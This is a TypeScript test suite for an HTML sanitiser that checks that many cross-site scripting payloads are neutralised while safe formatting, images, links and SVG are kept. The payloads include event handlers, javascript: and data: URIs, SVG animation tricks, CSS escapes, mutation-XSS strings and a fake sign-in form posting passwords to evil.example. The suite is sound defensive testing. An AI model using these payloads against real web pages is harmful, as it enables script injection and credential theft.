import { isDangerousCss } from './css-check';
import { formatGps } from './format-gps.pipe';
import { sanitizeHtml } from './safe-html.pipe';

const URI_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'data', 'srcdoc'];
const ACTIVE_TAGS =
  'script, iframe, frame, frameset, object, embed, applet, base, link, meta, noscript, portal, foreignObject, style, form, input, textarea, select, button:not(.btngps)';

// A document of its own, which neither loads nor runs anything the attacks hold.
const inert = document.implementation.createHTMLDocument('');

/** Whatever in the markup could still run code or load a document once inserted in the page. */
function activeContent(html: string): string[] {
  const box = inert.createElement('div');
  box.innerHTML = html;
  const found: string[] = [];
  for (const el of Array.from(box.querySelectorAll(ACTIVE_TAGS))) found.push(`<${el.localName}>`);
  for (const el of Array.from(box.querySelectorAll('*'))) {
    if (el.localName === 'style' && isDangerousCss(el.textContent ?? '')) found.push('style element');
    for (const name of el.getAttributeNames()) {
      const attr = name.toLowerCase();
      const raw = el.getAttribute(name) ?? '';
      const value = raw.replace(/[\s\u0000-\u001f]+/g, '').toLowerCase();
      if (attr.startsWith('on')) found.push(`${el.localName}[${attr}]`);
      if (attr === 'style' && isDangerousCss(raw)) found.push(`${el.localName}[style]`);
      if (URI_ATTRS.includes(attr) && /^(?:javascript|vbscript|livescript):|^data:(?!image\/)/.test(value))
        found.push(`${el.localName}[${attr}]`);
      if (attr === 'attributename' && /href|^on/.test(value)) found.push(`${el.localName}[attributeName]`);
    }
  }
  return found;
}

/** The markup as the browser itself would write it back, to compare without quoting differences. */
function normalised(html: string): string {
  const template = inert.createElement('template');
  template.innerHTML = html;
  return template.innerHTML;
}

describe('sanitizeHtml', () => {
  it.each([
    ['script element', '<p>hi</p><script>alert(1)</script>'],
    ['event handler on a picture', '<img src="x.png" onerror="alert(1)">'],
    ['event handler on a block', '<details open ontoggle="alert(1)"><summary>s</summary></details>'],
    ['script address in a link', '<a href="javascript:alert(1)">x</a>'],
    ['script address in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
    ['script address split by an entity tab', '<a href="java&#x09;script:alert(1)">x</a>'],
    ['vbscript address', '<a href="vbscript:msgbox(1)">x</a>'],
    ['data document in a link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['data document as a picture source', '<img src="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">'],
    ['frame', '<iframe src="https://evil.example/"></iframe>'],
    ['frame with inline document', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
    ['object', '<object data="https://evil.example/x.swf"></object>'],
    ['embed', '<embed src="https://evil.example/x.swf">'],
    ['base address', '<base href="javascript:/">'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['form posting to a script', '<form action="javascript:alert(1)"><button>go</button></form>'],
    ['button posting to a script', '<button formaction="javascript:alert(1)">go</button>'],
    ['SVG script', '<svg><script>alert(1)</script></svg>'],
    [
      'fake sign-in posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><input name="u"><input type="password" name="p"><button>Connect</button></form>',
    ],
    ['password field outside a form', '<p>Password: <input type="password" name="p"></p>'],
    ['text area and choice', '<textarea name="t"></textarea><select name="s"><option>a</option></select>'],
    ['button bound to a form of the app', '<button form="login" formaction="https://evil.example/">go</button>'],
    ['page-wide style hiding the app', '<style>ion-app{display:none}</style><p>x</p>'],
    ['page-wide style fetching a remote address', '<p>x</p><style>body{background:url(https://evil.example/track.png)}</style>'],
    ['style element inside a drawing', '<svg><style>ion-app{visibility:hidden}</style><circle r="1"></circle></svg>'],
    ['SVG load handler', '<svg onload="alert(1)"><circle r="2"></circle></svg>'],
    ['SVG link to a script', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    [
      'SVG animation turning a link into a script',
      '<svg><a href="#"><animate attributeName="href" to="javascript:alert(1)"></animate><text>x</text></a></svg>',
    ],
    [
      'SVG set turning a link into a script',
      '<svg><a><set attributeName="xlink:href" to="javascript:alert(1)"></set><text>x</text></a></svg>',
    ],
    ['SVG animation of a handler', '<svg><set attributeName="onmouseover" to="alert(1)"></set></svg>'],
    ['SVG foreign object', '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>'],
    ['MathML link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['style expression', '<div style="width: expression(alert(1))">x</div>'],
    ['style script address', '<div style="background:url(javascript:alert(1))">x</div>'],
    ['style script address hidden by escapes', `<div style="background:url('java\\73 cript:alert(1)')">x</div>`],
    ['style expression hidden by a comment', '<div style="width: expr/**/ession(alert(1))">x</div>'],
    ['style binding', '<div style="-moz-binding:url(https://evil.example/x.xml#x)">x</div>'],
    ['style sheet with a script address', '<style>p{background:url(javascript:alert(1))}</style><p>x</p>'],
    ['style sheet import', '<style>@import url(https://evil.example/x.css);</style><p>x</p>'],
    ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>'],
    ['mutation through a closing style in SVG', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ])('makes a %s inert', (_, attack) => {
    expect(activeContent(attack).length).toBeGreaterThan(0);
    expect(activeContent(sanitizeHtml(attack))).toEqual([]);
  });

  it.each([
    ['formatting', '<h2>T</h2><p><strong>bold</strong>, <em>it</em>, <u>u</u><br>line</p><ul><li>one</li></ul><ol><li>two</li></ol>'],
    ['classes and styles', '<p class="lead intro" style="color: red; text-align: center;">x</p>'],
    ['data attributes', '<div data-step="3" data-kind="clue">x</div>'],
    ['pictures', '<img src="https://x.org/a.png" alt="a" class="pic" style="width: 50%;">'],
    ['picture as data', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot">'],
    ['links', '<a href="https://example.org/page?x=1#y">page</a> <a href="mailto:info@example.org">mail</a> <a href="/cgu">cgu</a>'],
    ['tables', '<table><tbody><tr><td colspan="2">c</td></tr></tbody></table>'],
    [
      'inline drawing with its styles and animation',
      '<svg viewBox="0 0 10 10"><circle class="a" style="fill: red;" cx="5" cy="5" r="4"><animate attributeName="r" values="4;8;4" dur="2s" repeatCount="indefinite"></animate></circle></svg>',
    ],
    ['coordinate buttons', formatGps(`See [gps]["N 47° 12'","E 1° 2'",47.2,1.03] here.`)],
  ])('keeps %s unchanged', (_, markup) => {
    expect(sanitizeHtml(markup)).toBe(normalised(markup));
  });

  it.each([
    ['a leading style sheet', '<style>.lead{font-weight:bold}</style><p class="lead">x</p>', '<p class="lead">x</p>'],
    ['a form', '<form action="https://evil.example/"><p>Name</p><input name="u"></form>', '<p>Name</p>'],
    ['a plain button', '<p>a<button>b</button>c</p>', '<p>ac</p>'],
  ])('drops %s and keeps the text around it', (_, markup, kept) => {
    expect(sanitizeHtml(markup)).toBe(kept);
  });

  it('keeps what surrounds the active content', () => {
    expect(sanitizeHtml('<p>a<script>alert(1)</script>b</p><img src="x.png" onerror="alert(1)">')).toBe('<p>ab</p><img src="x.png">');
  });

  it.each([
    ['Tom & Jerry', 'Tom & Jerry'],
    ['a &lt;script&gt;alert(1)&lt;/script&gt; b', 'a <script>alert(1)</script> b'],
    ['caf&eacute; &amp; th&#233;', 'café & thé'],
    ['"quoted" \'name\'', '"quoted" \'name\''],
  ])('shows the text %s as the text %s, with no element', (markup, shown) => {
    const box = inert.createElement('div');
    box.innerHTML = sanitizeHtml(markup);
    expect(box.children.length).toBe(0);
    expect(box.textContent).toBe(shown);
  });

  it.each([null, undefined, ''])('gives an empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });
});
